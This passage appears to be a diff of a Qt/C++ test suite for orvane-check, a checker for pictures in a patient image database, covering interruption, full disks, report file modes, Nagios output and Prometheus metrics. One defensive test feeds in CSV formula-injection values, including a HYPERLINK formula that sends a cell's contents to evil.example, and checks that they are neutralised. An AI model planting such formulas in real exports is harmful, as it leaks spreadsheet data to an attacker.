@@ -2,11 +2,17 @@
 // back, its exit status, its memory, its parts, its password kept out of every output.
 #include <csignal>
 
+#include <arpa/inet.h>
+#include <netinet/in.h>
 #include <sys/resource.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
 #include <unistd.h>
 
 #include <QBuffer>
 #include <QCryptographicHash>
+#include <QDateTime>
+#include <QDir>
 #include <QFile>
 #include <QImageWriter>
 #include <QMap>
@@ -16,12 +22,15 @@
 #include <QSqlError>
 #include <QSqlQuery>
 #include <QSqlRecord>
+#include <QSet>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QTest>
 
 #include "db/DatabaseError.h"
 #include "db/TADOConnection.h"
 #include "db/TADODataSet.h"
+#include "tests/support/Files.h"
 #include "tests/support/Reliability.h"
 #include "tests/support/SamplePictures.h"
 #include "tests/support/Schema.h"
@@ -167,7 +176,8 @@ void finishRun(QProcess &p, Run &run, const QString &reportFile)
     QVERIFY2(p.exitStatus() == QProcess::NormalExit, qPrintable(QStringLiteral("orvane-check crashed: ") + QString::fromLocal8Bit(run.err)));
     run.status = p.exitCode();
     QByteArray report = run.out;
-    if (!reportFile.isEmpty()) {
+    // Not a device such as /dev/full, which reads as endless zeros.
+    if (!reportFile.isEmpty() && QFileInfo(reportFile).isFile()) {
         QFile f(reportFile);
         if (f.open(QIODevice::ReadOnly))
             report = f.readAll();
@@ -254,6 +264,16 @@ void makeLargeDatabase(const QString &name, int rows, const QByteArray &jpeg)
         QStringLiteral("INSERT INTO person_image (person_id, cid, image, image_name) VALUES (1, '1', (SELECT image FROM template), 'q.jpg')")});
 }
 
+// How much of a report a running check has written: it writes beside the report, into a
+// temporary file of the same folder, until the report is whole.
+qint64 writtenSoFar(const QTemporaryDir &dir)
+{
+    qint64 largest = 0;
+    for (const QFileInfo &f : QDir(dir.path()).entryInfoList(QDir::Files | QDir::Hidden))
+        largest = qMax(largest, f.size());
+    return largest;
+}
+
 QByteArray largeJpeg()
 {
     QByteArray bytes;
@@ -311,6 +331,81 @@ QMap<QString, QStringList> marksOf(const Run &run, const QString &list)
     for (QStringList &m : marks)
         m.sort();
     return marks;
+}
+
+QByteArray readFile(const QString &path)
+{
+    QFile f(path);
+    if (!f.open(QIODevice::ReadOnly))
+        return QByteArray();
+    return f.readAll();
+}
+
+void writeFile(const QString &path, const QByteArray &bytes, QFile::Permissions permissions)
+{
+    QFile f(path);
+    if (!f.open(QIODevice::WriteOnly) || f.write(bytes) != bytes.size())
+        qFatal("cannot write %s", qPrintable(path));
+    f.close();
+    f.setPermissions(permissions);
+}
+
+// A report as an earlier run left it.
+const QByteArray kOldReport = "\xEF\xBB\xBFlist,key,image_name,verdict\r\npatient,000000001,a.jpg,fine\r\n";
+
+// A port on 127.0.0.1 where nothing listens (taken from the kernel and given back).
+int closedPort()
+{
+    const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    sockaddr_in address {};
+    address.sin_family = AF_INET;
+    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t length = sizeof address;
+    if (fd < 0 || ::bind(fd, reinterpret_cast<sockaddr *>(&address), sizeof address) != 0
+        || ::getsockname(fd, reinterpret_cast<sockaddr *>(&address), &length) != 0)
+        qFatal("no port to spare");
+    ::close(fd);
+    return ntohs(address.sin_port);
+}
+
+// Small pictures in number, cheap to make on the server: a report of some 100 KB.
+void makeManyRowsDatabase(const QString &name, int rows)
+{
+    const QByteArray png = samples::solid(Qt::red, 8, 8, "PNG");
+    makeCheckDatabase(name, kPatientTables + QStringList{
+        QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
+        QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(png)),
+        QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq, 9, '0'), CONCAT('picture number ', seq, '.png'), "
+                       "(SELECT image FROM template), 8, 8, '2024-01-01' FROM seq_1_to_%1").arg(rows)});
+}
+
+// The samples of a metrics file: "name{labels}" → value.
+QMap<QString, double> metricSamples(const QByteArray &text)
+{
+    QMap<QString, double> samples;
+    for (const QByteArray &line : text.split('\n')) {
+        if (line.isEmpty() || line.startsWith('#'))
+            continue;
+        const qsizetype space = line.lastIndexOf(' ');
+        samples.insert(QString::fromUtf8(line.left(space)), line.mid(space + 1).toDouble());
+    }
+    return samples;
+}
+
+// What promtool makes of a metrics file: empty when it accepts it without a remark.
+QString promtoolRemarks(const QByteArray &text)
+{
+    if (QStandardPaths::findExecutable(QStringLiteral("promtool")).isEmpty())
+        qFatal("promtool is not installed (scripts/install-deps.sh installs prometheus)");
+    QProcess p;
+    p.start(QStringLiteral("promtool"), {QStringLiteral("check"), QStringLiteral("metrics")});
+    p.waitForStarted();
+    p.write(text);
+    p.closeWriteChannel();
+    if (!p.waitForFinished(60000))
+        qFatal("promtool did not end");
+    const QString said = QString::fromUtf8(p.readAllStandardOutput() + p.readAllStandardError()).trimmed();
+    return p.exitCode() == 0 && said.isEmpty() ? QString() : QStringLiteral("status %1: %2").arg(p.exitCode()).arg(said);
 }
 
 } // namespace
@@ -400,7 +495,7 @@ private slots:
             damagedRows += r[3] == QLatin1String("damaged");
         }
         QVERIFY2(run.err.contains("patient: " + QByteArray::number(rows.size()) + " rows: " + QByteArray::number(fineRows)
-                                  + " fine, 1 no picture, 1 empty, 1 not a picture, " + QByteArray::number(damagedRows) + " damaged"),
+                                  + " fine, 1 NULL, 1 empty, 1 not a picture, " + QByteArray::number(damagedRows) + " damaged"),
                  run.err.constData());
     }
 
@@ -451,6 +546,8 @@ private slots:
         QTest::newRow("bad part") << "check_fine" << QStringList{"--part", "3/2"} << kPassword << 2 << "--part takes K/N";
         QTest::newRow("unknown option") << "check_fine" << QStringList{"--colour"} << kPassword << 2 << "unknown argument";
         QTest::newRow("full without a history") << "check_fine" << QStringList{"--full"} << kPassword << 2 << "--full needs --history";
+        QTest::newRow("threshold without --nagios") << "check_fine" << QStringList{"--warning", "3"} << kPassword << 2
+                                                    << "give --nagios too";
     }
     void exitStatus()
     {
@@ -462,7 +559,7 @@ private slots:
         const QByteArray jpeg = picture("jpeg");
         const QString tag = QString::fromLatin1(QTest::currentDataTag());
         if (tag == QLatin1String("all fine") || tag == QLatin1String("wrong password") || tag.startsWith(QLatin1String("p"))
-            || tag == QLatin1String("bad part") || tag == QLatin1String("unknown option"))
+            || tag == QLatin1String("bad part") || tag == QLatin1String("unknown option") || tag.startsWith(QLatin1String("threshold")))
             makeCheckDatabase(QStringLiteral("check_fine"),
                               kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg, 480, 360), patientRow("2", "b.jpg", jpeg)});
         if (tag == QLatin1String("problems"))
@@ -470,9 +567,13 @@ private slots:
                               kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg.left(jpeg.size() / 2))});
         if (tag == QLatin1String("no person table"))
             makeCheckDatabase(QStringLiteral("check_noperson"), kPatientTables.mid(0, 2) + QStringList{patientRow("1", "a.jpg", jpeg)});
-        const Run run = check(connectTo(database) + extra, password);
+        // In Bangkok's time: each line of the log says when, with the offset from UTC.
+        const Run run = check(connectTo(database) + extra, password, {}, {QStringLiteral("TZ=Asia/Bangkok")});
         QVERIFY2(run.err.contains(message.toUtf8()), run.err.constData());
         QVERIFY2(run.status == status, run.err.constData());
+        static const QRegularExpression dated(QStringLiteral("^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d\\+07:00 orvane-check: "));
+        for (const QByteArray &line : run.err.split('\n'))
+            QVERIFY2(line.isEmpty() || dated.match(QString::fromUtf8(line)).hasMatch(), line.constData());
         if (tag == QLatin1String("no person table")) {
             // What was checked is reported, and the report says it is not all.
             QCOMPARE(run.rowsOf(QStringLiteral("patient")).size(), 1);
@@ -646,25 +747,39 @@ private slots:
                  qPrintable(QStringLiteral("peak %1 kB over the bound of %2 MB").arg(run.peakKb).arg(limitMb)));
     }
 
-    // Ctrl+C: the rows checked so far are reported, the report says it is partial, status 2.
+    // Ctrl+C or a TERM: the rows checked so far are reported, the report is whole and says it is
+    // partial, status 2. Until then the old report is there as it was.
+    void interruptedCleanly_data()
+    {
+        QTest::addColumn<int>("signal");
+        QTest::newRow("SIGINT") << int(SIGINT);
+        QTest::newRow("SIGTERM") << int(SIGTERM);
+    }
     void interruptedCleanly()
     {
-        makeLargeDatabase(QStringLiteral("check_interrupt"), 4000, largeJpeg());
+        QFETCH(int, signal);
+        static bool made = false;
+        if (!made)
+            makeLargeDatabase(QStringLiteral("check_interrupt"), 4000, largeJpeg());
+        made = true;
         QTemporaryDir dir;
         const QString file = dir.filePath(QStringLiteral("r.csv"));
+        writeFile(file, kOldReport, QFile::ReadOwner | QFile::WriteOwner);
         QProcess p;
         p.setProcessEnvironment(environment(kPassword));
         p.start(checkerPath(), connectTo(QStringLiteral("check_interrupt"))
                                    + QStringList{"--memory-limit", "64M", "--report", file});
         QVERIFY(p.waitForStarted());
         // Once some rows are in the report, as a user would press Ctrl+C mid-run.
-        QTRY_VERIFY_WITH_TIMEOUT(QFileInfo(file).size() > 4096 || p.state() == QProcess::NotRunning, 120000);
+        QTRY_VERIFY_WITH_TIMEOUT(writtenSoFar(dir) > 4096 || p.state() == QProcess::NotRunning, 120000);
         QVERIFY2(p.state() == QProcess::Running, "the check ended before it could be interrupted");
-        ::kill(pid_t(p.processId()), SIGINT);
+        QCOMPARE(readFile(file), kOldReport);
+        ::kill(pid_t(p.processId()), signal);
         Run run;
         finishRun(p, run, file);
         QCOMPARE(run.status, 2);
-        QVERIFY2(run.err.contains("partial: stopped by SIGINT"), run.err.constData());
+        QVERIFY2(run.err.contains("partial: stopped by " + QByteArray(QTest::currentDataTag())), run.err.constData());
+        QCOMPARE(filesIn(dir.path()), QStringList{QStringLiteral("r.csv")});
         QVERIFY(run.partial());
         const qsizetype checked = run.rowsOf(QStringLiteral("patient")).size();
         QVERIFY(checked > 0);
@@ -695,7 +810,7 @@ private slots:
         p.setProcessEnvironment(environment(kPassword));
         p.start(checkerPath(), connectTo(QStringLiteral("marvo"), server.port()) + QStringList{"--memory-limit", "64M", "--report", file});
         QVERIFY(p.waitForStarted());
-        QTRY_VERIFY_WITH_TIMEOUT(QFileInfo(file).size() > 4096 || p.state() == QProcess::NotRunning, 120000);
+        QTRY_VERIFY_WITH_TIMEOUT(writtenSoFar(dir) > 4096 || p.state() == QProcess::NotRunning, 120000);
         QVERIFY2(p.state() == QProcess::Running, "the check ended before the server could be killed");
         server.kill();
         Run run;
@@ -728,7 +843,351 @@ private slots:
         static const QRegularExpression bar(QStringLiteral("\\rpatient \\[[#-]+\\] +\\d+% \\d+/\\d+ [\\d.]+ MB/s \\d+ pictures/s (\\d+:\\d\\d|--:--) left"));
         QVERIFY2(bar.match(screen).hasMatch(), qPrintable(screen.left(2000)));
         // The summary starts on a line of its own, the bar cleared.
-        QVERIFY2(screen.contains(QStringLiteral("\r\x1b[Korvane-check: patient: 1500 rows")), qPrintable(screen.right(2000)));
+        static const QRegularExpression summary(QStringLiteral("\r\x1b\\[K[-0-9T:+]{25} orvane-check: patient: 1500 rows"));
+        QVERIFY2(summary.match(screen).hasMatch(), qPrintable(screen.right(2000)));
+    }
+
+    // A run that cannot check leaves the report of the last one exactly as it was, its mode
+    // too, and nothing beside it.
+    void failedRunLeavesTheOldReport_data()
+    {
+        QTest::addColumn<QStringList>("arguments");
+        QTest::addColumn<QString>("password");
+        QTest::addColumn<QString>("message");
+        QTest::newRow("wrong password") << connectTo(QStringLiteral("check_fine")) << (kPassword + "x") << "Access denied";
+        QTest::newRow("unknown database") << connectTo(QStringLiteral("check_nowhere")) << kPassword << "'check_nowhere'";
+        QTest::newRow("server down") << connectTo(QStringLiteral("check_fine"), closedPort()) << kPassword << "cannot connect";
+    }
+    void failedRunLeavesTheOldReport()
+    {
+        QFETCH(QStringList, arguments);
+        QFETCH(QString, password);
+        QFETCH(QString, message);
+        QTemporaryDir dir;
+        const QString file = dir.filePath(QStringLiteral("report.csv"));
+        writeFile(file, kOldReport, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup);
+        const Run run = check(arguments, password, file);
+        QVERIFY2(run.status == 2, run.err.constData());
+        QVERIFY2(run.err.contains(message.toUtf8()), run.err.constData());
+        QCOMPARE(readFile(file), kOldReport);
+        QCOMPARE(QFileInfo(file).permissions() & ~(QFile::ReadUser | QFile::WriteUser),
+                 QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup);
+        QCOMPARE(filesIn(dir.path()), QStringList{QStringLiteral("report.csv")});
+    }
+
+    // A full disk: the old report stays, the reason is named, status 2. /dev/full for everyone;
+    // a small file system of its own, filled, where the test may mount one. The report is larger
+    // than what the writer holds back, so that writes fail during the run, not only at its end.
+    void fullDiskKeepsTheOldReport_data()
+    {
+        QTest::addColumn<bool>("smallDisk");
+        QTest::newRow("/dev/full") << false;
+        QTest::newRow("small file system") << true;
+    }
+    void fullDiskKeepsTheOldReport()
+    {
+        QFETCH(bool, smallDisk);
+        makeManyRowsDatabase(QStringLiteral("check_disk"), 2000);
+        std::unique_ptr<SmallDisk> disk;
+        QString file = QStringLiteral("/dev/full");
+        if (smallDisk) {
+            disk = std::make_unique<SmallDisk>(256 * 1024);
+            if (!disk->mounted())
+                QSKIP(qPrintable(disk->why()));
+            file = disk->filePath(QStringLiteral("report.csv"));
+            writeFile(file, kOldReport, QFile::ReadOwner | QFile::WriteOwner);
+            disk->fill();
+        }
+        const Run run = check(connectTo(QStringLiteral("check_disk")), kPassword, file);
+        QVERIFY2(run.status == 2, run.err.constData());
+        QVERIFY2(run.err.contains("cannot write the report \"" + file.toUtf8() + "\": No space left on device"), run.err.constData());
+        // A device is written to, never replaced by a file of the same name.
+        struct stat device {};
+        QVERIFY(smallDisk || (::stat("/dev/full", &device) == 0 && S_ISCHR(device.st_mode)));
+        if (smallDisk) {
+            QVERIFY2(run.err.contains("the file is left as it was"), run.err.constData());
+            QCOMPARE(readFile(file), kOldReport);
+            QCOMPARE(filesIn(QFileInfo(file).path()), (QStringList{QStringLiteral("filler"), QStringLiteral("report.csv")}));
+        }
+    }
+
+    // Reports hold patient keys: a new one is its owner's only whatever the umask; one that is
+    // replaced keeps its mode. The metrics hold none and are for the exporter to read.
+    void reportModes()
+    {
+        makeCheckDatabase(QStringLiteral("check_modes"), kPatientTables + QStringList{patientRow("1", "a.jpg", QByteArray())});
+        QTemporaryDir dir;
+        const QString report = dir.filePath(QStringLiteral("new.csv"));
+        const QString metrics = dir.filePath(QStringLiteral("new.prom"));
+        const mode_t saved = ::umask(022);
+        const Run fresh = check(connectTo(QStringLiteral("check_modes")) + QStringList{"--metrics", metrics}, kPassword, report);
+        const QString kept = dir.filePath(QStringLiteral("kept.csv"));
+        writeFile(kept, kOldReport, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther);
+        const Run replaced = check(connectTo(QStringLiteral("check_modes")), kPassword, kept);
+        ::umask(saved);
+        QVERIFY2(fresh.status == 1, fresh.err.constData());
+        QVERIFY2(replaced.status == 1, replaced.err.constData());
+        const auto mode = [](const QString &path) {
+            struct stat s {};
+            return ::stat(QFile::encodeName(path).constData(), &s) == 0 ? int(s.st_mode & 07777) : -1;
+        };
+        QCOMPARE(mode(report), 0600);
+        QCOMPARE(mode(metrics), 0644);
+        QCOMPARE(mode(kept), 0644);
+        QVERIFY(readFile(kept) != kOldReport);
+        QCOMPARE(replaced.rowsOf(QStringLiteral("patient")).size(), 1);
+    }
+
+    // Keys and names that a spreadsheet would take for formulas arrive as text: by the bytes, by
+    // a CSV reader that evaluates nothing and in LibreOffice Calc with formulas evaluated. A NUL
+    // arrives as U+FFFD; a plain negative number stays a number.
+    void formulasArriveAsText()
+    {
+        struct Case
+        {
+            QString key, name, expectedName;
+        };
+        const QString link = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&B2,\"photo\")");
+        const QList<Case> cases = {
+            {QStringLiteral("f1"), link, QLatin1Char('\'') + link},
+            {QStringLiteral("f2"), QStringLiteral("+1+2"), QStringLiteral("'+1+2")},
+            {QStringLiteral("f3"), QStringLiteral("-1+2"), QStringLiteral("'-1+2")},
+            {QStringLiteral("f4"), QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
+            {QStringLiteral("f5"), QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
+            {QStringLiteral("f6"), QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1")},
+            {QStringLiteral("f7"), QStringLiteral("-12"), QStringLiteral("-12")},
+            {QStringLiteral("f8"), QStringLiteral("a=1+1.jpg"), QStringLiteral("a=1+1.jpg")},
+            {QStringLiteral("=1+1"), QStringLiteral("key.jpg"), QStringLiteral("key.jpg")},
+        };
+        QStringList statements = kPatientTables;
+        for (const Case &c : cases)
+            statements << patientRow(c.key, c.name, QByteArray());
+        statements << QStringLiteral("INSERT INTO patient_image VALUES ('f9', CONCAT('nul', CHAR(0), 'byte.jpg'), NULL, NULL, NULL, NULL)");
+        makeCheckDatabase(QStringLiteral("check_formulas"), statements);
+        QTemporaryDir dir;
+        const QString file = dir.filePath(QStringLiteral("report.csv"));
+        const Run run = check(connectTo(QStringLiteral("check_formulas")), kPassword, file);
+        QVERIFY2(run.status == 1, run.err.constData());
+
+        const QByteArray bytes = readFile(file);
+        QVERIFY2(bytes.contains(",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&B2,\"\"photo\"\")\","), bytes.constData());
+        QVERIFY(bytes.contains("\r\npatient,'=1+1,key.jpg,"));
+        QVERIFY(!bytes.contains('\0'));
+        QVERIFY(bytes.contains("nul\xEF\xBF\xBD" "byte.jpg"));
+
+        QMap<QString, QString> names;
+        for (const QStringList &r : readCsvWithPython(file))
+            names.insert(r.value(1), r.value(2));
+        for (const Case &c : cases) {
+            const QString key = c.key.startsWith(QLatin1Char('=')) ? QLatin1Char('\'') + c.key : c.key;
+            QVERIFY2(names.contains(key), qPrintable(key));
+            QCOMPARE(names.value(key), c.expectedName);
+        }
+        QCOMPARE(names.value(QStringLiteral("f9")), QStringLiteral("nul\uFFFDbyte.jpg"));
+
+        const QList<QList<SheetCell>> sheet = openInCalc(file);
+        QCOMPARE(sheet.size(), cases.size() + 2);
+        QMap<QString, QString> shown;
+        for (const auto &row : sheet) {
+            for (const SheetCell &cell : row)
+                QVERIFY2(!cell.formula, qPrintable(QStringLiteral("Calc made a formula of \"%1\"").arg(cell.text)));
+            shown.insert(row.value(1).text, row.value(2).text);
+        }
+        QCOMPARE(shown.value(QStringLiteral("f1")), QLatin1Char('\'') + link);
+        QCOMPARE(shown.value(QStringLiteral("'=1+1")), QStringLiteral("key.jpg"));
+    }
+
+    // As a monitoring plugin: one status line with performance data on standard output and
+    // nothing else, the plugins' exit status, the state from the verdicts or the thresholds.
+    void monitoringPlugin_data()
+    {
+        QTest::addColumn<QString>("database");
+        QTest::addColumn<QStringList>("extra");
+        QTest::addColumn<QString>("password");
+        QTest::addColumn<int>("status");
+        QTest::addColumn<QString>("summary");
+        const QString fine = QStringLiteral("mon_fine"), damaged = QStringLiteral("mon_damaged"), nulls = QStringLiteral("mon_nulls");
+        QTest::newRow("clean") << fine << QStringList() << kPassword << 0 << "OK - 2 pictures, no problem |";
+        QTest::newRow("damaged") << damaged << QStringList() << kPassword << 2 << "CRITICAL - 1 of 2 pictures are problems: 1 damaged |";
+        QTest::newRow("NULL") << nulls << QStringList() << kPassword << 1 << "WARNING - 3 of 4 pictures are problems: 3 NULL |";
+        QTest::newRow("NULL ignored") << nulls << QStringList{"--ignore", "NULL"} << kPassword << 0
+                                      << "OK - 4 pictures, no problem; ignored: 3 NULL |";
+        QTest::newRow("damaged ignored") << damaged << QStringList{"--ignore", "empty,damaged"} << kPassword << 0 << "OK - ";
+        QTest::newRow("3 within --warning 5") << nulls << QStringList{"--warning", "5"} << kPassword << 0 << "problems=3;5;;0";
+        QTest::newRow("3 beyond --warning 2") << nulls << QStringList{"--warning", "2"} << kPassword << 1 << "problems=3;2;;0";
+        QTest::newRow("3 below --warning 5:") << nulls << QStringList{"--warning", "5:"} << kPassword << 1 << "WARNING";
+        QTest::newRow("3 inside --warning @1:3") << nulls << QStringList{"--warning", "@1:3"} << kPassword << 1 << "WARNING";
+        QTest::newRow("3 outside --warning @4:9") << nulls << QStringList{"--warning", "@4:9"} << kPassword << 0 << "OK";
+        QTest::newRow("3 above --critical ~:2") << nulls << QStringList{"--critical", "~:2"} << kPassword << 2 << "problems=3;;~:2;0";
+        QTest::newRow("damaged within --critical 5") << damaged << QStringList{"--critical", "5"} << kPassword << 1 << "WARNING";
+        QTest::newRow("refused login") << fine << QStringList() << (kPassword + "x") << 3 << "UNKNOWN - cannot connect";
+        QTest::newRow("unknown database") << "mon_nowhere" << QStringList() << kPassword << 3 << "'mon_nowhere'";
+        QTest::newRow("bad range") << fine << QStringList{"--warning", "5:1"} << kPassword << 3
+                                   << "UNKNOWN - --warning takes a threshold range";
+        QTest::newRow("bad verdict") << fine << QStringList{"--ignore", "NULL,purple"} << kPassword << 3 << "\"purple\" is none";
+    }
+    void monitoringPlugin()
+    {
+        QFETCH(QString, database);
+        QFETCH(QStringList, extra);
+        QFETCH(QString, password);
+        QFETCH(int, status);
+        QFETCH(QString, summary);
+        static bool made = false;
+        if (!made) {
+            const QByteArray jpeg = picture("jpeg");
+            makeCheckDatabase(QStringLiteral("mon_fine"),
+                              kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg)});
+            makeCheckDatabase(QStringLiteral("mon_damaged"),
+                              kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg.left(jpeg.size() / 2))});
+            makeCheckDatabase(QStringLiteral("mon_nulls"), kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b", {}),
+                                                                                          patientRow("3", "c", {}), patientRow("4", "d", {})});
+            made = true;
+        }
+        QTemporaryDir dir;
+        const QString report = dir.filePath(QStringLiteral("report.csv"));
+        const Run run = check(connectTo(database) + QStringList{QStringLiteral("--nagios")} + extra, password, report);
+        QVERIFY2(run.status == status, run.out.constData());
+        QVERIFY2(run.err.isEmpty(), run.err.constData());
+        QVERIFY2(run.out.endsWith('\n') && run.out.count('\n') == 1, run.out.constData());
+        const QString line = QString::fromUtf8(run.out).chopped(1);
+        static const QRegularExpression format(QStringLiteral("^ORVANE-CHECK (OK|WARNING|CRITICAL|UNKNOWN) - [^|]+ \\| (.+)$"));
+        const QRegularExpressionMatch m = format.match(line);
+        QVERIFY2(m.hasMatch(), qPrintable(line));
+        QCOMPARE(m.captured(1), (QStringList{"OK", "WARNING", "CRITICAL", "UNKNOWN"}[status]));
+        QVERIFY2(line.contains(summary), qPrintable(line));
+        // label=value[unit];warn;crit;min;max, each label once.
+        static const QRegularExpression datum(QStringLiteral("^([a-z_]+)=(-?[0-9.]+)(B|s)?(;[-0-9.:~@]*){0,4}$"));
+        QSet<QString> labels;
+        for (const QString &d : m.captured(2).split(QLatin1Char(' '))) {
+            const QRegularExpressionMatch dm = datum.match(d);
+            QVERIFY2(dm.hasMatch(), qPrintable(d));
+            QVERIFY2(!labels.contains(dm.captured(1)), qPrintable(d));
+            labels.insert(dm.captured(1));
+        }
+        for (const char *label : {"problems", "bytes", "time"})
+            QVERIFY2(labels.contains(QLatin1String(label)), qPrintable(line));
+        if (status < 3) {
+            for (const char *label : {"patient_rows", "patient_fine", "patient_null", "patient_damaged", "person_rows"})
+                QVERIFY2(labels.contains(QLatin1String(label)), qPrintable(line));
+            // The report still goes to --report, and the counts are its own.
+            const QList<QStringList> rows = run.rowsOf(QStringLiteral("patient"));
+            qsizetype damagedRows = 0, nullRows = 0;
+            for (const QStringList &r : rows) {
+                damagedRows += r.value(3) == QLatin1String("damaged");
+                nullRows += r.value(3) == QLatin1String("NULL");
+            }
+            QVERIFY2(line.contains(QStringLiteral("patient_rows=%1;").arg(rows.size())), qPrintable(line));
+            QVERIFY2(line.contains(QStringLiteral("patient_damaged=%1;").arg(damagedRows)), qPrintable(line));
+            QVERIFY2(line.contains(QStringLiteral("patient_null=%1;").arg(nullRows)), qPrintable(line));
+        } else {
+            QVERIFY2(!QFile::exists(report), "a run that could not check wrote a report");
+        }
+    }
+
+    // The metrics file for the node exporter: promtool accepts it, its counts are the report's,
+    // and a failed run after a good one says so while keeping the good one's time.
+    void metricsForPrometheus()
+    {
+        const QByteArray jpeg = picture("jpeg");
+        makeCheckDatabase(QStringLiteral("check_metrics"),
+                          kPatientTables + QStringList{patientRow("1", "a.jpg", jpeg), patientRow("2", "b.jpg", jpeg.left(jpeg.size() / 2)),
+                                                       patientRow("3", "c.jpg", jpeg.left(100)), patientRow("4", "d.jpg", {}),
+                                                       QStringLiteral("INSERT INTO person_image (person_id, cid, image) VALUES (7, 'x', %1)").arg(hex(jpeg.left(jpeg.size() - 9)))});
+        QTemporaryDir dir;
+        const QString metrics = dir.filePath(QStringLiteral("orvane-check.prom"));
+        const QString report = dir.filePath(QStringLiteral("report.csv"));
+        const qint64 before = QDateTime::currentSecsSinceEpoch();
+        const Run run = check(connectTo(QStringLiteral("check_metrics")) + QStringList{"--metrics", metrics}, kPassword, report);
+        const qint64 after = QDateTime::currentSecsSinceEpoch();
+        QVERIFY2(run.status == 1, run.err.constData());
+        const QByteArray text = readFile(metrics);
+        QCOMPARE(promtoolRemarks(text), QString());
+        QMap<QString, double> samples = metricSamples(text);
+        // Every list and verdict, with the report's own count.
+        QMap<QString, int> reported;
+        qint64 bytes = 0;
+        for (const QStringList &r : run.records) {
+            ++reported[QStringLiteral("orvane_check_pictures{list=\"%1\",verdict=\"%2\"}").arg(r[0], r[3])];
+            bytes += r[10].toLongLong();
+        }
+        QVERIFY(reported.value(QStringLiteral("orvane_check_pictures{list=\"patient\",verdict=\"damaged\"}")) >= 1);
+        for (const QString &list : {QStringLiteral("patient"), QStringLiteral("person")})
+            for (const QString &verdict : {"fine", "NULL", "empty", "not a picture", "damaged", "too large to check", "too slow to check",
+                                           "stored size differs"}) {
+                const QString name = QStringLiteral("orvane_check_pictures{list=\"%1\",verdict=\"%2\"}").arg(list, verdict);
+                QVERIFY2(samples.contains(name), qPrintable(name));
+                QCOMPARE(samples.value(name), double(reported.value(name)));
+            }
+        QCOMPARE(samples.value(QStringLiteral("orvane_check_checked_bytes")), double(bytes));
+        QCOMPARE(samples.value(QStringLiteral("orvane_check_success")), 1.0);
+        const double lastSuccess = samples.value(QStringLiteral("orvane_check_last_success_timestamp_seconds"));
+        QVERIFY2(lastSuccess >= double(before) && lastSuccess <= double(after), qPrintable(QString::number(lastSuccess)));
+        QVERIFY(samples.value(QStringLiteral("orvane_check_duration_seconds")) > 0);
+
+        const Run failed = check(connectTo(QStringLiteral("check_metrics")) + QStringList{"--metrics", metrics}, kPassword + "x", report);
+        QCOMPARE(failed.status, 2);
+        const QByteArray afterFailure = readFile(metrics);
+        QCOMPARE(promtoolRemarks(afterFailure), QString());
+        samples = metricSamples(afterFailure);
+        QCOMPARE(samples.value(QStringLiteral("orvane_check_success")), 0.0);
+        QCOMPARE(samples.value(QStringLiteral("orvane_check_last_success_timestamp_seconds")), lastSuccess);
+        QCOMPARE(samples.value(QStringLiteral("orvane_check_pictures{list=\"patient\",verdict=\"damaged\"}")), 0.0);
+        QCOMPARE(filesIn(dir.path()), (QStringList{QStringLiteral("orvane-check.prom"), QStringLiteral("report.csv")}));
+    }
+
+    // --part K/N on the replicas of a replicated server: part 1/2 read from the primary and 2/2
+    // from its replica hold every row of a single run once.
+    void partsFromReplicas()
+    {
+        PrivateServer primary, replica;
+        primary.setOptions({QStringLiteral("server_id=1"), QStringLiteral("log_bin=primary-bin"), QStringLiteral("binlog_format=ROW")});
+        replica.setOptions({QStringLiteral("server_id=2"), QStringLiteral("read_only=ON")});
+        primary.start();
+        replica.start();
+        primary.exec({QStringLiteral("CREATE USER 'repl'@'127.0.0.1' IDENTIFIED BY 'replica-pw'"),
+                      QStringLiteral("GRANT REPLICATION SLAVE ON *.* TO 'repl'@'127.0.0.1'")});
+        // From here on, everything on the primary reaches the replica.
+        const QString start = primary.query(QStringLiteral("SELECT @@gtid_binlog_pos"))->text(0, 0);
+        replica.exec({QStringLiteral("SET GLOBAL gtid_slave_pos = '%1'").arg(start),
+                      QStringLiteral("CHANGE MASTER TO MASTER_HOST='127.0.0.1', MASTER_PORT=%1, MASTER_USER='repl', "
+                                     "MASTER_PASSWORD='replica-pw', MASTER_USE_GTID=slave_pos").arg(primary.port()),
+                      QStringLiteral("START SLAVE")});
+        const QByteArray png = samples::solid(Qt::blue, 8, 8, "PNG");
+        primary.exec({QStringLiteral("CREATE USER '%1'@'127.0.0.1' IDENTIFIED BY %2").arg(kUser, sqlText(kPassword)),
+                      QStringLiteral("GRANT SELECT ON marvo.* TO '%1'@'127.0.0.1'").arg(kUser)});
+        primary.exec(kPatientTables + QStringList{
+                         QStringLiteral("CREATE TABLE template (image LONGBLOB)"),
+                         QStringLiteral("INSERT INTO template VALUES (%1)").arg(hex(png)),
+                         // Repeated keys, NULL pictures and a damaged one among them.
+                         QStringLiteral("INSERT INTO patient_image SELECT LPAD(seq DIV 2, 9, '0'), CONCAT('p', seq, '.png'), "
+                                        "IF(seq % 50 = 0, NULL, IF(seq = 77, LEFT((SELECT image FROM template), 30), (SELECT image FROM template))), "
+                                        "8, 8, NULL FROM seq_1_to_700"),
+                         QStringLiteral("INSERT INTO person_image (person_id, cid, image) SELECT seq, seq, (SELECT image FROM template) FROM seq_1_to_150")},
+                     QStringLiteral("marvo"));
+        const QString end = primary.query(QStringLiteral("SELECT @@gtid_binlog_pos"))->text(0, 0);
